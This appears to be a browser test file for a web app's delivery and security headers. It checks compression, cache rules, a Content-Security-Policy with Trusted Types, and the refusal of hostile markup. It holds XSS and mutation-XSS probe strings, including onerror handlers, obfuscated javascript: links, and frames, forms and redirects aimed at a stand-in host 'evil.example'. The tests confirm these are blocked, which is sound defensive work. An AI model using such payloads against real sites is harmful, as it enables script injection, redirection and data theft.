// How the app reaches a phone: compressed, its hashed files kept for good, its page always fresh.
import { appAddress, demoSite, northSite, openApp } from "./helpers.ts";
import { expect, test } from "./test.ts";

// The rule behind the two cache headers: a built file carries a hash in its name, so changed
// content comes under a new name and the old file may be kept. The page and settings.json keep
// their names, so the browser has to ask the server again before using a stored copy.
test("the app is served compressed; built files are cached for good, the page and its settings never", async ({
  request,
}) => {
  // Both encodings are offered here and Brotli must be the one chosen; the loop below then asks
  // for each alone.
  const page = await request.get(appAddress, { headers: { "Accept-Encoding": "br, gzip" } });
  expect(page.headers()["content-encoding"]).toBe("br");
  expect(page.headers()["cache-control"]).toBe("no-cache");
  // The script's name changes with its content, so it is taken from the page. Without a match the
  // value is undefined, and the next check stops the test before an address is built from it.
  const script = (await page.text()).match(/assets\/index-[\w-]+\.js/)?.[0];
  expect(script).toBeDefined();
  for (const encoding of ["br", "gzip"]) {
    const asset = await request.get(`${appAddress}${script}`, { headers: { "Accept-Encoding": encoding } });
    // 31536000 seconds are 365 days. Comparing the two headers as a pair shows both values when
    // either is wrong.
    expect([asset.headers()["content-encoding"], asset.headers()["cache-control"]]).toEqual([
      encoding,
      "public, max-age=31536000, immutable",
    ]);
  }
  const settings = await request.get(`${appAddress}settings.json`);
  expect(settings.headers()["cache-control"]).toBe("no-cache");
  // The content is checked too, so another page answered under this address would not pass.
  expect(await settings.json()).toMatchObject({ siteListingUrl: expect.stringMatching(/\/listing\/sites\.json$/) });
});

test.describe("the page policy", () => {
  test.use({ policyRefusalsExpected: true });

  test("the page policy comes as a header, and an inline script, an inline style, a foreign picture and markup that runs script are blocked", async ({
    page,
    request,
  }) => {
    const headers = (await request.get(appAddress)).headers();
    const policy = headers["content-security-policy"] ?? "";
    // The rest of what the site's own pages carry: never sniffed, no full address to other sites.
    expect([headers["x-content-type-options"], headers["referrer-policy"]]).toEqual([
      "nosniff",
      "strict-origin-when-cross-origin",
    ]);
    for (const rule of [
      "frame-ancestors 'none'",
      "base-uri 'none'",
      "object-src 'none'",
      "require-trusted-types-for 'script'",
      "trusted-types app default",
    ])
      expect(policy).toContain(rule);
    // Styles from the app's files, and inline only the splash's own rules, by their hash.
    expect(policy).toMatch(/style-src 'self'( 'sha256-[\w+/]+=*')?;/);
    expect(policy).not.toContain("unsafe-inline");
    // The database worker's script is under the same policy.
    const worker = (await (await request.get(appAddress)).text()).match(/assets\/sql-[\w-]+\.js/)?.[0];
    expect((await request.get(`${appAddress}${worker}`)).headers()["content-security-policy"]).toBe(policy);

    await openApp(page);
    const blocked = await page.evaluate(async () => {
      const seen: string[] = [];
      document.addEventListener("securitypolicyviolation", (event) => seen.push(event.effectiveDirective));
      const script = document.createElement("script");
      // Script text written as a string is refused; the same text put in as a node is not run.
      let scriptTextRefused = false;
      try {
        script.textContent = "window.ranInline = 1";
      } catch {
        scriptTextRefused = true;
      }
      script.append(document.createTextNode("window.ranInline = 1"));
      document.body.append(script);
      const holder = document.createElement("div");
      holder.innerHTML = '<p id="styledInline" style="color: rgb(1, 2, 3)">x</p>';
      document.body.append(holder);
      const picture = new Image();
      const failed = new Promise((resolve) => {
        picture.onerror = resolve;
      });
      picture.src = "https://pictures.example.invalid/tracker.png";
      document.body.append(picture);
      await failed;
      // Strings written as markup pass only when nothing in them runs script.
      const markupHolder = document.createElement("div");
      const refused: string[] = [];
      for (const markup of [
        '<img src="x" onerror="window.ranMarkup = 1">',
        '<a href=" jav&#x09;ascript:window.ranMarkup = 1">link</a>',
        "<svg><script>window.ranMarkup = 1</script></svg>",
        '<iframe srcdoc="<script>parent.ranMarkup = 1</script>"></iframe>',
        '<svg><a><animate attributeName="href" to="javascript:window.ranMarkup = 1" /></a></svg>',
      ]) {
        try {
          markupHolder.innerHTML = markup;
        } catch {
          refused.push(markup);
        }
      }
      markupHolder.innerHTML = '<b title="javascript: is only words here">plain</b>';
      const workerRefused = await new Promise((resolve) => {
        try {
          new Worker("https://scripts.example.invalid/w.js");
          resolve(false);
        } catch {
          resolve(true);
        }
      });
      // What was let in is drawn: its pictures have loaded or failed, and a frame has been painted.
      await Promise.all([...markupHolder.querySelectorAll("img")].map((img) => img.decode().catch(() => undefined)));
      for (let frame = 0; frame < 2; frame++) await new Promise(requestAnimationFrame);
      return {
        scriptTextRefused,
        refused: refused.length,
        plainKept: markupHolder.textContent,
        workerRefused,
        ranMarkup: (window as unknown as { ranMarkup?: number }).ranMarkup,
        seen: [...new Set(seen)].sort(),
        ran: (window as unknown as { ranInline?: number }).ranInline,
        colour: getComputedStyle(document.getElementById("styledInline") as HTMLElement).color,
      };
    });
    expect(blocked).toEqual({
      scriptTextRefused: true,
      refused: 5,
      plainKept: "plain",
      workerRefused: true,
      ranMarkup: undefined,
      seen: expect.arrayContaining(["img-src", "require-trusted-types-for", "style-src-attr"]),
      ran: undefined,
      colour: expect.not.stringContaining("rgb(1, 2, 3)"),
    });
  });
});

test.describe("strings written as markup", () => {
  test.use({ policyRefusalsExpected: true });

  // Markup that comes alive in the page although the inert look at it sees nothing running, and
  // markup that loads, navigates or posts elsewhere.
  const probes = [
    '<noscript><p title="</noscript><meta http-equiv=refresh content=0;url=/blank>">x</p></noscript>',
    '<noscript><p title="</noscript><img src=x onerror=window.ranMarkup=1>"></p></noscript>',
    "<template><img src=x onerror=window.ranMarkup=1></template>",
    '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
    '<base href="https://evil.example/">',
    '<link rel="prefetch" href="https://evil.example/track">',
    '<link rel="stylesheet" href="https://evil.example/s.css">',
    '<form action="https://evil.example/steal"><input name="pin"></form>',
    '<iframe src="https://evil.example/"></iframe>',
    '<IFRAME SRC="/blank"></IFRAME>',
    '<portal src="https://evil.example/"></portal>',
    '<fencedframe src="https://evil.example/"></fencedframe>',
    '<svg><use href="https://evil.example/sprite.svg#x"></use></svg>',
    '<svg><use xlink:href="/blank/sprite.svg#x"></use></svg>',
    "<object data=/blank></object>",
    "<embed src=/blank>",
    "<noembed><img src=x onerror=window.ranMarkup=1></noembed>",
    '<xmp><img src=x onerror="window.ranMarkup=1"></xmp>',
  ];

  test("are refused at a real sink when they could come alive, load or post elsewhere; harmless ones pass", async ({
    page,
    request,
  }) => {
    await openApp(page);
    const outcome = await page.evaluate(async (markups) => {
      const holder = document.createElement("div");
      document.body.append(holder);
      const passed: string[] = [];
      for (const markup of markups) {
        try {
          holder.innerHTML = markup;
          passed.push(markup);
        } catch {
          // refused by the page policy
        }
      }
      const harmless: string[] = [];
      for (const markup of [
        '<svg><use href="#local"></use></svg>',
        '<span class="swiper-pagination-bullet" tabindex="0" role="button"></span>',
        '<a href="#" class="item-link">row</a>',
        "<b>a &lt;form&gt; of words</b>",
      ]) {
        try {
          holder.innerHTML = markup;
        } catch {
          harmless.push(markup);
        }
      }
      // What was let in is drawn: its pictures have loaded or failed, and a frame has been painted.
      await Promise.all([...holder.querySelectorAll("img")].map((img) => img.decode().catch(() => undefined)));
      for (let frame = 0; frame < 2; frame++) await new Promise(requestAnimationFrame);
      return { passed, harmlessRefused: harmless, ran: (window as unknown as { ranMarkup?: number }).ranMarkup };
    }, probes);
    expect(outcome).toEqual({ passed: [], harmlessRefused: [], ran: undefined });
    expect(new URL(page.url()).pathname).toBe("/");
    // The refusals reach the site's report endpoint, where maintainers see them.
    await expect
      .poll(
        async () =>
          ((await (await request.get(`${demoSite}/__test/policy-reports`)).json()) as { directive: string }[]).map(
            (r) => r.directive,
          ),
        { timeout: 15_000 },
      )
      .toContain("require-trusted-types-for");
  });

  test("the policy the app's server sends names the sites it serves, not any port of this machine", async ({
    request,
  }) => {
    const policy = (await request.get(appAddress)).headers()["content-security-policy"] ?? "";
    for (const name of ["connect-src", "frame-src", "form-action"]) {
      const directive = policy.split(/;\s*/).find((d) => d.startsWith(`${name} `)) ?? "";
      expect(directive, name).toContain(demoSite);
      expect(directive, name).toContain(northSite);
      expect(directive, name).not.toMatch(/:\*|https:(\s|$)/);
    }
    expect(policy).toContain(`report-uri ${demoSite}/policy-reports`);
  });
});
